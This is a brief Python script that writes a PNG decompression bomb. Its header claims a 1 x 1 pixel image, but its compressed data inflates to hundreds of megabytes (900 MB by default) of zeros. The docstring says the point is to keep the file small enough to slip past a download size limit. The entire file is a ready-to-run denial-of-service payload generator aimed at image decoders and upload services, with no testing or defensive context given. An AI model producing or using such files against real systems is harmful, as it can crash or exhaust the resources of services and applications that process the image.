#!/usr/bin/env python3
"""Writes a PNG whose header says 1 x 1 pixel but whose image data inflates to MEGABYTES (default 900) MB of zeros,
small enough (under a megabyte) to pass a download limit."""
import struct, sys, zlib

path = sys.argv[1]
megabytes = int(sys.argv[2]) if len(sys.argv) > 2 else 900
compressor = zlib.compressobj(9)
block = bytes(1 << 20)
data = b"".join(compressor.compress(block) for _ in range(megabytes)) + compressor.flush()

def chunk(kind, payload):
    return struct.pack(">I", len(payload)) + kind + payload + struct.pack(">I", zlib.crc32(kind + payload) & 0xFFFFFFFF)

with open(path, "wb") as f:
    f.write(b"\x89PNG\r\n\x1a\n")
    f.write(chunk(b"IHDR", struct.pack(">IIBBBBB", 1, 1, 8, 0, 0, 0, 0)))
    f.write(chunk(b"IDAT", data))
    f.write(chunk(b"IEND", b""))
